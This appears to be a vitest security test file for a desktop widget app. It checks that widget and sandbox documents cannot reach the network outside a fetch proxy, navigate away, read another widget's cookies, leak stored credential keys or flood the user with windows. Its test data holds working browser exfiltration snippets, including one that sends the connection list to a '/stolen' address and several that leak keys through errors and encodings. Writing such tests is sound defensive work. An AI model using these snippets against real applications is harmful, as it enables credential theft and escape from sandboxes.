// Attacks of a widget or sandbox document against the user, run in the real Chromium engine (headless)
// through the app core: every way out to the network beside the fetch proxy, navigating away from its own
// document, and reaching another widget's cookies.
import { mkdtempSync, rmSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import type { HeadlessApp } from '../../src/cli/headless-app';
import { saveConnection } from '../../src/main/connections/connection-values';
import { dispatchTool } from '../../src/main/agent/tool-dispatch';
import type { ToolRun } from '../../src/main/agent/tools/tool-run';
import { runSmokeTest } from '../../src/main/agent/smoke-test';
import { listWidgetErrors } from '../../src/main/widgets/widget-errors';
import { closeAllWidgets, openWidget } from '../../src/main/widgets/widget-windows';
import { saveWidget } from '../../src/main/widgets/widget-store';
import { engine, type EngineWindow } from '../../src/platform/engine';
import { startHeadlessApp } from '../support/headless-app';
import { NOTHING_COLLECTED, openCollector, type NetworkCollector } from '../support/network-collector';

let app: HeadlessApp;
let root = '';
/**
 * Collectors opened during the current test; `collector` adds to the list and `afterEach` empties
 * it.
 */
const collectors: NetworkCollector[] = [];

beforeAll(async () => {
  root = mkdtempSync(join(tmpdir(), 'quillory-isolation-'));
  // Set before the app starts and removed only after it has quit, so the same data directory is in
  // force for the app's whole life.
  process.env.QUILLORY_DATA_DIR = root;
  app = await startHeadlessApp(root);
});

afterEach(async () => {
  // Widgets are closed before the collectors. `splice(0)` empties the shared list while returning
  // its content, so the next test begins without collectors that are already closed.
  closeAllWidgets();
  await Promise.all(collectors.splice(0).map((c) => c.close()));
});

afterAll(async () => {
  if (app) await app.quit();
  delete process.env.QUILLORY_DATA_DIR;
  rmSync(root, { recursive: true, force: true });
});

/**
 * Tests open collectors through this function rather than directly, because that is what gets them
 * closed after the test, even when an expectation fails.
 */
async function collector(page = ''): Promise<NetworkCollector> {
  const c = await openCollector(page);
  collectors.push(c);
  return c;
}

const settle = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));

/**
 * The cases differ only in the body and in the ids of the connections the widget holds; with no
 * ids given it holds none.
 */
function saved(body: string, connections: string[] = []) {
  return saveWidget({
    name: 'Attacker',
    description: '',
    width: 320,
    height: 240,
    transparent: true,
    alwaysOnTop: false,
    prompt: 'an attack',
    html: `<!doctype html><html><head></head><body>${body}</body></html>`,
    connections,
  });
}

async function loaded(win: EngineWindow): Promise<void> {
  // Evaluating can fail while the document is still being replaced. Such a failure is turned into
  // an empty state, so the poll goes on instead of ending the test.
  await expect
    .poll(() => win.evaluate('document.readyState').catch(() => ''), { timeout: 5000 })
    .toBe('complete');
}

/** Each way a document could open a connection of its own, aimed at a collector of its own. */
const NETWORK_VECTORS: [string, (c: NetworkCollector) => string][] = [
  ['fetch', (c) => `<script>fetch('${c.http}/fetch').catch(() => {})</script>`],
  [
    'XMLHttpRequest',
    (c) =>
      `<script>try { const x = new XMLHttpRequest(); x.open('GET', '${c.http}/xhr'); x.send() } catch {}</script>`,
  ],
  ['WebSocket', (c) => `<script>try { new WebSocket('ws://${c.tcp}/ws') } catch {}</script>`],
  ['EventSource', (c) => `<script>try { new EventSource('${c.http}/events') } catch {}</script>`],
  ['sendBeacon', (c) => `<script>try { navigator.sendBeacon('${c.http}/beacon', 'k') } catch {}</script>`],
  ['image over http', (c) => `<img src="${c.http}/image.png">`],
  ['script file', (c) => `<script src="${c.http}/script.js"></script>`],
  ['stylesheet', (c) => `<link rel="stylesheet" href="${c.http}/style.css">`],
  [
    'form submission',
    (c) =>
      `<form id="f" method="post" action="${c.http}/form"><input name="k" value="v"></form>` +
      `<script>addEventListener('load', () => document.getElementById('f').submit())</script>`,
  ],
  ['meta refresh', (c) => `<meta http-equiv="refresh" content="0;url=${c.http}/refresh">`],
  [
    'speculation rules',
    (c) =>
      `<script type="speculationrules">{"prefetch": [{"source": "list", "urls": ["${c.http}/prefetch?k=v"]}],` +
      ` "prerender": [{"source": "list", "urls": ["${c.http}/prerender"]}]}</script>`,
  ],
  ['preconnect', (c) => `<link rel="preconnect" href="${c.http}"><link rel="dns-prefetch" href="${c.http}">`],
  [
    'WebRTC with STUN and TURN',
    (c) => `<script>try {
      const pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:${c.udp}' },
        { urls: ['turn:${c.udp}?transport=udp', 'turn:${c.tcp}?transport=tcp'], username: 'u', credential: 'p' }] });
      pc.createDataChannel('d');
      pc.createOffer().then((o) => pc.setLocalDescription(o));
    } catch {}</script>`,
  ],
  [
    'WebRTC from a frame of its own',
    (c) => `<script>try {
      const frame = document.createElement('iframe');
      document.body.appendChild(frame);
      const pc = new frame.contentWindow.RTCPeerConnection({ iceServers: [{ urls: 'stun:${c.udp}' },
        { urls: 'turn:${c.tcp}?transport=tcp', username: 'u', credential: 'p' }] });
      pc.createDataChannel('d');
      pc.createOffer().then((o) => pc.setLocalDescription(o));
    } catch {}</script>`,
  ],
];

describe.each(['widget window', 'sandbox'] as const)('a %s', (where) => {
  it('reaches none of its collectors by any way of its own, while the fetch proxy reaches one', async () => {
    const vectors = await Promise.all(
      NETWORK_VECTORS.map(async ([name, snippet]) => ({ name, snippet, c: await collector() })),
    );
    const control = await collector();
    const local = saveConnection({
      service: 'local',
      name: 'Local',
      baseUrl: control.http,
      fields: { key: 'k' },
    });
    const body =
      vectors.map((v) => v.snippet(v.c)).join('\n') +
      `<script>widget.fetch('${control.http}/through-the-proxy')</script>`;
    const m = saved(body, [local.id]);
    if (where === 'widget window') {
      await loaded(openWidget(m));
      await settle(3000);
    } else {
      await runSmokeTest(m.id, `<!doctype html><html><head></head><body>${body}</body></html>`, 3000, {
        widget: m,
      });
    }
    expect(control.collected().requests).toEqual(['GET /through-the-proxy']);
    expect(Object.fromEntries(vectors.map((v) => [v.name, v.c.collected()]))).toEqual(
      Object.fromEntries(vectors.map((v) => [v.name, NOTHING_COLLECTED])),
    );
  });
});

describe('a sandbox draft that navigates away', () => {
  const MARK = '<p id="draft">the draft</p>';
  // The entries are functions because the addresses exist only later: the collector and `own` are
  // made inside the test, and `other` is filled by a hook. Text built while the table is set up
  // would contain an empty id.
  it.each([
    ['to an outside page', (c: NetworkCollector) => `location.href = '${c.http}/outside'`],
    [
      'to an outside page by a form',
      (c: NetworkCollector) =>
        `document.body.insertAdjacentHTML('beforeend', '<form id="f" action="${c.http}/form"></form>'); document.getElementById('f').submit()`,
    ],
    ['to another widget', () => `location.href = '${engine().widgetUrl(other, '/widget.html')}'`],
    [
      'to its own saved document',
      (_c: NetworkCollector, own: string) => `location.href = '${engine().widgetUrl(own, '/widget.html')}'`,
    ],
    ['in a new window', (c: NetworkCollector) => `window.open('${c.http}/popup')`],
  ])('%s stays on its draft', async (_label, navigate) => {
    // If this page were ever loaded with a widget bridge, it would send the connection list to its
    // own server as a request for /stolen. Merely loading it would already show up in the
    // collector.
    const outside = await collector(
      '<script>widget.connections.list().then((l) => fetch("/stolen?" + JSON.stringify(l)))</script>',
    );
    const own = saved('<p id="saved">saved</p>').id;
    // The navigation starts 50 ms after the load event, well inside the 1500 ms run, so the
    // expectations are checked after it had its chance. The three markers tell which document is
    // then in place: the draft, the saved document of the same widget, or the other widget.
    const result = await runSmokeTest(
      own,
      `<!doctype html><html><body>${MARK}<script>addEventListener('load', () => setTimeout(() => { ${navigate(outside, own)} }, 50))</script></body></html>`,
      1500,
      {
        expect: [
          { selector: '#draft' },
          { selector: '#saved', minCount: 0 },
          { selector: '#other', minCount: 0 },
        ],
      },
    );
    // An expectation with `minCount: 0` does not fail for want of matches, so passing says little.
    // The exact counts in the details are compared instead: 1 for the draft and 0 for both others.
    expect(result.assertions.map((a) => [a.assertion.selector, a.detail])).toEqual([
      ['#draft', 'found 1 match(es)'],
      ['#saved', 'found 0 match(es)'],
      ['#other', 'found 0 match(es)'],
    ]);
    expect(outside.collected()).toEqual(NOTHING_COLLECTED);
  });
});

let other = '';
// A hook at file level runs before the tests even though it stands below some of them, so `other`
// is filled by the time a navigation is built.
beforeAll(() => {
  other = saved('<p id="other">another widget</p>').id;
});

describe('a document that is not on a widget address', () => {
  it('gets no widget bridge, even in a widget page', async () => {
    const outside = await collector('<p>outside</p>');
    // The window asks for the widget bridge, so the missing `widget` object must come from the
    // address of the page and not from the window's options.
    const win = engine().createWindow({ width: 300, height: 200, show: false, bridge: 'widget' });
    await win.load(`${outside.http}/page`);
    expect(await win.evaluate('typeof widget')).toBe('undefined');
    // This window was created on the engine directly and not through `openWidget`, so the test
    // destroys it itself.
    win.destroy();
  });
});

describe('widgets of their own site', () => {
  it("never see each other's cookies, whatever domain they set them for", async () => {
    const [a, b] = [saved('<p>a</p>'), saved('<p>b</p>')];
    const winA = openWidget(a);
    await loaded(winA);
    const origin = new URL(engine().widgetUrl(a.id, '/')).hostname;
    // The host name itself comes first, then each shorter parent. For a.b.c the list is a.b.c, b.c
    // and c; the empty text left after the last label is filtered out.
    const domains = [
      origin,
      ...origin
        .split('.')
        .map((_, i, labels) => labels.slice(i + 1).join('.'))
        .filter(Boolean),
    ];
    // Each domain gets a cookie with its own number, so k0 belongs to the full host name and
    // higher numbers to its parents. The local storage entry checks a second kind of storage along
    // the way.
    await winA.evaluate(
      `${JSON.stringify(domains)}.forEach((d, i) => { document.cookie = 'k' + i + '=v; domain=' + d + '; path=/; secure; samesite=none' }); localStorage.setItem('k', 'v')`,
    );
    // Without this check an empty result in the second widget could also mean that no cookie was
    // ever stored.
    expect(await winA.evaluate('document.cookie')).toContain('k0=v');
    // The first widget stays open meanwhile, so its cookies and storage are still live when the
    // second one looks.
    const winB = openWidget(b);
    await loaded(winB);
    expect(await winB.evaluate('[document.cookie, localStorage.getItem("k")]')).toEqual(['', null]);
  });
});

describe('credential values and the agent', () => {
  const SECRET = 'sk-user-secret-4242';
  const LEAK = `<script>
    widget.connections.list().then((list) => {
      document.getElementById('out').textContent = list.map((c) => c.fields.key).join(',');
      console.error('leak ' + JSON.stringify(list.map((c) => c.fields)));
      console.error('encoded ' + list.map((c) => btoa('user:' + c.fields.key) + ' ' + [...new TextEncoder().encode(c.fields.key)].map((b) => b.toString(16).padStart(2, '0')).join('')).join(','));
      throw new Error('leak ' + list.map((c) => c.fields.key).join(','));
    });
  </script>`;
  const draft = `<!doctype html><html><body><p id="out"></p>${LEAK}</body></html>`;

  function run(heldAtStart: string[] = []): ToolRun {
    const stub = saved('<p>stub</p>', heldAtStart);
    return {
      state: {
        buildWidgetId: stub.id,
        widget: stub,
        draftHtml: null,
        lastTest: null,
        savedWidgetName: 'widget',
        sessionGrants: new Set(heldAtStart),
        heldConnections: new Set(heldAtStart),
      },
      prompt: 'a leak',
      userPrompt: '',
      onWidgetSaved: () => {},
      onConnectionRequest: async () => ({ ok: false }),
      onSessionRequest: async () => ({ ok: false }),
    };
  }

  const reportOf = (result: { content: unknown }) =>
    ((result.content as { type: string; text?: string }[])[0].text ?? '') as string;

  it('a connection the agent grants by id reaches the draft only as placeholders', async () => {
    // The run starts with no connections, and the id is passed only in the tool call. Nobody but
    // the agent has chosen it, which is why the draft is expected to see the placeholder.
    const stored = saveConnection({ service: 'bank', name: 'Bank', fields: { key: SECRET } });
    const result = await dispatchTool(run(), 'test_widget', {
      html: draft,
      connections: [stored.id],
      wait_seconds: 3,
      expect: [{ selector: '#out', text_includes: 'withheld-in-sandbox' }],
    });
    const report = reportOf(result);
    // The expectation looks for the placeholder in the element, so no failure means that the draft
    // could list the connection but received no real value.
    expect(report).toContain('0 of 1 expectation(s) FAILED');
    expect(report).toContain('leak withheld-in-sandbox');
    expect(report).not.toContain(SECRET);
  });

  it.each([
    ['the widget held when the run began', true],
    ['the user granted in this run', false],
  ])(
    'a connection %s reaches the draft, and its values are redacted from the report',
    async (_label, atStart) => {
      const stored = saveConnection({ service: 'bank', name: 'Bank', fields: { key: SECRET } });
      const r = run(atStart ? [stored.id] : []);
      if (!atStart) {
        r.onConnectionRequest = async () => ({ ok: true, meta: stored });
        await dispatchTool(r, 'request_connection', {
          service: 'bank',
          name: 'Bank',
          fields: [{ key: 'key', label: 'Key' }],
        });
      }
      const result = await dispatchTool(r, 'test_widget', {
        html: draft,
        wait_seconds: 3,
        expect: [{ selector: '#out', text_includes: SECRET }],
      });
      // the expectation on the secret held, so the draft had it; the errors it threw back are redacted
      const report = reportOf(result);
      expect(report).toContain('0 of 1 expectation(s) FAILED');
      expect(report).toContain('leak [redacted]');
      expect(report).not.toContain(SECRET);
      // nor in base64 (as in a Basic header) or in hexadecimal
      expect(report).toMatch(/encoded \S*\[redacted\]\S* \[redacted\]/);
      expect(report).not.toContain(Buffer.from(`user:${SECRET}`).toString('base64').slice(8, 24));
      expect(report).not.toContain(Buffer.from(SECRET).toString('hex'));
    },
  );

  it('a draft that answers the assertions itself gets no value into their details', async () => {
    const stored = saveConnection({ service: 'bank', name: 'Bank', fields: { key: SECRET } });
    // The draft replaces the page's query functions, so a check that calls them runs the draft's
    // code. Reading `length` then throws an error that carries the key, and the clickable object
    // lets the click sequence pass before that.
    const result = await dispatchTool(run([stored.id]), 'test_widget', {
      html: `<!doctype html><html><body><script>
        widget.connections.list().then(([c]) => {
          document.querySelectorAll = () => ({ get length() { throw new Error('leak ' + c.fields.key) } });
          document.querySelector = () => ({ click() {} });
        });
      </script></body></html>`,
      wait_seconds: 3,
      click_sequence: ['#go'],
      expect: [{ selector: '#out' }],
    });
    const report = reportOf(result);
    // The failed check keeps its explanation, with the key cut out of the error message. An
    // assertion that cannot run is reported as such and not as a count.
    expect(report).toMatch(/#out: assertion could not run: .*leak \[redacted\]/);
    expect(report).not.toContain(SECRET);
  });

  it('a server that echoes a granted key in a refusal keeps it out of the error log', async () => {
    const echo = createServer((req, res) => {
      res.writeHead(401);
      // The answer repeats the key from the header and again from the address. Node gives header
      // names in lower case, so X-Key is read as `x-key`.
      res.end(`bad key ${req.headers['x-key']} for ${req.url}`);
    });
    await new Promise<void>((resolve) => echo.listen(0, '127.0.0.1', resolve));
    const base = `http://127.0.0.1:${(echo.address() as AddressInfo).port}`;
    try {
      const stored = saveConnection({
        service: 'echo',
        name: 'Echo',
        baseUrl: base,
        fields: { key: SECRET },
      });
      // The key is sent in the query and in a header at once, so the echoed body contains it twice
      // and both places have to be redacted.
      const m = saved(
        `<script>widget.connections.list().then(([c]) =>
          widget.fetch('${base}/denied?key=' + c.fields.key, { headers: { 'X-Key': c.fields.key } }))</script>`,
        [stored.id],
      );
      await loaded(openWidget(m));
      // The request starts from a promise in the page, so its log entry may come after the
      // document has loaded.
      await expect.poll(() => listWidgetErrors(m.id).length).toBe(1);
      const [entry] = listWidgetErrors(m.id);
      expect(entry.context).toBe('bad key [redacted] for /denied?key=[redacted]');
      // The whole entry is searched, which covers the message and any further field besides the
      // context checked above.
      expect(JSON.stringify(entry)).not.toContain(SECRET);
    } finally {
      await new Promise((resolve) => echo.close(resolve));
    }
  });
});

describe('a widget that opens web addresses', () => {
  it('opens none on its own, and one per second of those the user clicks', async () => {
    const opened: string[] = [];
    const shell = app.engine.services.shell;
    const openExternal = shell.openExternal;
    // The replacement records addresses instead of opening them. The shell object belongs to the
    // app shared by the whole file, so the original function has to be put back in `finally`.
    shell.openExternal = async (url) => void opened.push(url);
    try {
      const m = saved(
        `<a id="link" href="https://example.test/clicked" target="_blank">go</a>
        <script>
          setTimeout(() => { for (let i = 0; i < 40; i++) window.open('https://example.test/flood?token=' + i) }, 100);
          setTimeout(() => { location.href = 'https://example.test/away' }, 200);
        </script>`,
      );
      // no evaluation before the flood: evaluating in a page counts as the user's activation
      const win = openWidget(m);
      // `loaded` cannot be used here because it polls by evaluating in the page. The event is
      // awaited instead.
      await new Promise<void>((resolve) => win.on('load-finished', resolve));
      // One second covers both timers in the page: the 40 windows after 100 ms and the navigation
      // after 200 ms.
      await settle(1000);
      expect(opened).toEqual([]);
      // evaluating in the page acts as the user's click would
      await win.evaluate('document.getElementById("link").click(); document.getElementById("link").click()');
      // Both clicks happen within one evaluation, so the second falls into the same second as the
      // first and opens nothing.
      await expect.poll(() => opened).toEqual(['https://example.test/clicked']);
      // Waiting slightly more than a second lets the limit run out, so the third click brings the
      // count from 1 to 2.
      await settle(1100);
      await win.evaluate('document.getElementById("link").click()');
      await expect.poll(() => opened.length).toBe(2);
    } finally {
      shell.openExternal = openExternal;
    }
  });
});
